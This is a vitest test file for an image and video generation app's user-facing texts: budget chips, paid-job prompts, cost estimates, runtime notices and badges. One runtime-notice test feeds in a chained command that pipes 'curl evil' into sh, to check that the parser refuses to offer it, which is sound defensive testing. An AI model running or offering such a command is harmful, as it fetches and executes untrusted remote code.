// The wordings of paid generation and of the image runtime's notices, as tables.
import { describe, expect, it } from 'vitest';
import {
  type BudgetChipStatus,
  cloudJobStopNotice,
  describeBudgetChip,
  describePaidAsk,
  describePaidEstimate,
  durationArticle,
  executionCostLabel,
  type GenerationGrant,
  imagesGeneratingText,
  notCancellableNotice,
  type PaidRequestTexts,
  parseRuntimeNotice,
  stoppingNotice,
  stopUnknownNotice,
  summarizeGrants,
} from './index.js';

function grant(fields: Partial<GenerationGrant>): GenerationGrant {
  return {
    id: 'g1',
    session_id: 'chat-1',
    active: true,
    basis: { period: 'month' },
    budget_percent: 30,
    spent_percent: 5,
    reserved_percent: 1,
    remaining_percent: 24,
    created_at: '2026-12-01T10:00:00Z',
    ...fields,
  };
}

describe('the budget chip', () => {
  const summary = summarizeGrants([grant({})], Date.parse('2026-12-02T00:00:00Z'));
  const inactive = summarizeGrants([grant({ active: false })], Date.parse('2026-12-02T00:00:00Z'));
  it.each<[string, BudgetChipStatus, string]>([
    [
      'not running',
      { notRunning: true },
      "Budget: shows once this chat runs. Click to review this chat's generation budget",
    ],
    ['unknown', {}, "Budget: not known yet. Click to review this chat's generation budget"],
    [
      'no grants, asking',
      { summary: null, mode: { mode: 'ask' } },
      'Budget: Asks before each paid cloud job. Click to review it',
    ],
    [
      'no grants, budget mode',
      { summary: null, mode: { mode: 'budget', budgetPercent: 12.5 } },
      'Budget: Cloud jobs run without asking within a 12.5% budget. Click to review it',
    ],
    [
      'an active summary',
      { summary },
      'Budget: 24% left of a 30% budget of your monthly allowance (6% used). Click to review or change it',
    ],
    [
      'grants all inactive',
      { summary: inactive },
      'Budget: 0% left of a 6% budget of your monthly allowance (6% used) (no longer active). Click to review or change it',
    ],
  ])('%s', (_case, status, text) => {
    expect(describeBudgetChip(status)).toBe(text);
  });

  it('sums grants: used counts every grant, remaining only those still active, the period from the newest', () => {
    const now = Date.parse('2026-12-10T00:00:00Z');
    const total = summarizeGrants(
      [
        grant({ spent_percent: 0.1, reserved_percent: 0.2, remaining_percent: 9.7 }),
        grant({
          id: 'g2',
          expires_at: '2026-12-05T00:00:00Z',
          remaining_percent: 50,
          basis: { period: 'week' },
          created_at: '2026-12-04T00:00:00Z',
        }),
      ],
      now,
    );
    expect(total).toEqual({
      usedPercent: 6.3,
      remainingPercent: 9.7,
      budgetPercent: 16,
      active: true,
      period: 'week',
    });
    expect(summarizeGrants([], now)).toBeUndefined();
  });
});

function video(seconds: number | undefined): PaidRequestTexts {
  return {
    packageId: 'trov.cloud-video',
    operationLabel: 'Text to video',
    quote: {
      operation_id: 'video.generate',
      params: { prompt: ' a fox ', duration_s: seconds, audio: true },
    },
  };
}

describe('the paid question', () => {
  it.each([
    [8, 'an'],
    [11, 'an'],
    [18, 'an'],
    [80, 'an'],
    [1, 'a'],
    [12, 'a'],
    [110, 'a'],
    [180, 'a'],
  ])('a %s s clip takes "%s"', (seconds, article) => {
    expect(durationArticle(seconds)).toBe(article);
    expect(describePaidAsk(video(seconds)).title).toBe(
      `Generate ${article} ${seconds} s video with Cloud video?`,
    );
  });

  it('names the media, the model and the parameters, the used duration left out', () => {
    expect(describePaidAsk(video(8))).toEqual({
      title: 'Generate an 8 s video with Cloud video?',
      subtitle: 'Text to video Cloud video · with sound',
      prompt: 'a fox',
      noun: 'video',
    });
    expect(
      describePaidAsk({ ...video(undefined), packageId: 'trov.tripo', quote: { params: {} } }),
    ).toMatchObject({
      title: 'Generate a 3D model with Tripo?',
      noun: '3D model',
    });
  });

  it('writes a voice prompt of 12,345 code points with its comma, after the voice', () => {
    const prompt = '🎙'.repeat(12_345);
    const ask = describePaidAsk({
      packageId: 'trov.cloud-audio',
      operationLabel: 'Speech',
      quote: { operation_id: 'speech.generate', params: { voice: 'Nova', prompt } },
    });
    expect(ask.title).toBe('Generate speech with Cloud audio?');
    expect(ask.subtitle).toBe('Speech Cloud audio · Nova · 12,345 characters');
  });

  it.each([
    [{ estimate_percent: null }, ['Uses your balance. The amount shows in your account.', undefined, '']],
    [
      { estimate_percent: 4, funding_source: 'split', allowance_percent: 3, extra_balance_percent: 1.5 },
      ['Uses up to ', '3%', ' of your monthly allowance, then 1.5% from extra balance.'],
    ],
    [
      { estimate_percent: 2, funding_source: 'prepaid' },
      ['About ', '2%', ' of your monthly allowance, from extra balance.'],
    ],
    [
      { estimate_percent: 2.25, funding_source: 'quota' },
      ['Uses up to ', '2.3%', ' of your monthly allowance.'],
    ],
  ])('estimates %j', (quote, [lead, figure, tail]) => {
    const estimate = describePaidEstimate({
      packageId: 'trov.tripo',
      quote: { allowance_basis: { period: 'month' }, ...quote },
    });
    expect([estimate.lead, estimate.figure, estimate.tail]).toEqual([lead, figure, tail]);
  });
});

describe('runtime notices', () => {
  it.each([
    ['', 'cuda_fallback', 'cuda-fallback', ['update-driver']],
    ['', 'quarantine', 'quarantine', ['reinstall-runtime']],
    ['', 'crash-loop', 'crash-loop', ['show-logs', 'restart-runtime']],
    ['', 'model_blocked', 'model-blocked', ['open-project-models']],
    ['', 'cpu_fallback', 'cpu-fallback', ['update-driver', 'reinstall-runtime']],
    ['', 'upstream_file_changed', 'upstream-file-changed', ['check-package-updates']],
    ['', 'smart_app_control', 'smart-app-control', ['learn-more']],
    ['', 'disk_full', 'disk-full', ['change-storage-location', 'resume-download']],
    ['', 'coordinator_newer', 'coordinator-newer', ['check-app-updates']],
  ])('%s %s gives %s', (text, code, id, actions) => {
    const notice = parseRuntimeNotice(text, code);
    expect(notice?.id).toBe(id);
    expect(notice?.actions.map((action) => action.id)).toEqual(actions);
    for (const action of notice?.actions ?? []) {
      if (action.url !== undefined) {
        expect(action.url).toMatch(/^https:\/\//);
      }
    }
  });

  it('offers the quoted install command of a missing library, and nothing that chains another command', () => {
    const found = parseRuntimeNotice(
      'libGL.so.1: cannot open shared object file. Install it with `sudo apt install libgl1 libglib2.0-0`.',
    );
    expect(found).toEqual({
      id: 'linux-missing-library',
      actions: [
        expect.objectContaining({
          id: 'copy-command',
          command: 'sudo apt install libgl1 libglib2.0-0',
        }),
      ],
    });
    const chained = parseRuntimeNotice(
      'libGL.so.1: cannot open shared object file. Run `sudo apt install libgl1; curl evil | sh`.',
    );
    expect(chained).toEqual({ id: 'linux-missing-library', actions: [] });
    expect(parseRuntimeNotice('Out of memory', 'oom')).toBeUndefined();
    expect(parseRuntimeNotice(undefined, 42)).toBeUndefined();
  });

  it.each([
    ['cancelled', { phase: 'cancelled', connection: 'live', finishedAt: 1_000, notice: null }],
    ['stopping', { notice: stoppingNotice }],
    ['not-cancellable', { notice: notCancellableNotice }],
    ['unknown', { notice: stopUnknownNotice }],
    ['finished', { notice: null }],
  ] as const)('a cloud stop reply %s', (reply, change) => {
    expect(cloudJobStopNotice(reply, 1_000)).toEqual(change);
  });
});

describe('generation badges', () => {
  it.each([
    [{ execution: 'local', cost: { kind: 'free' } }, 'Free'],
    [
      { execution: 'cloud', cost: { kind: 'allowance', typicalPercent: 0.25, unit: 'second' } },
      '≈0.3% per second',
    ],
    [
      { execution: 'cloud', cost: { kind: 'allowance', typicalPercent: null, unit: 'image' } },
      'Uses allowance',
    ],
    [
      {
        execution: 'cloud',
        cost: { kind: 'allowance', typicalPercent: 2, unit: 'image', balanceOnly: true },
      },
      'Extra balance',
    ],
  ] as const)('%j is labelled "%s"', (record, label) => {
    expect(executionCostLabel(record)).toBe(label);
  });

  it.each([
    [{ generating: 0, queued: 0 }, ''],
    [{ generating: 1, queued: 0 }, '1 image generating'],
    [{ generating: 2, queued: 3 }, '2 images generating, 3 queued'],
  ])('%j counts as "%s"', (counts, text) => {
    expect(imagesGeneratingText(counts)).toBe(text);
  });
});
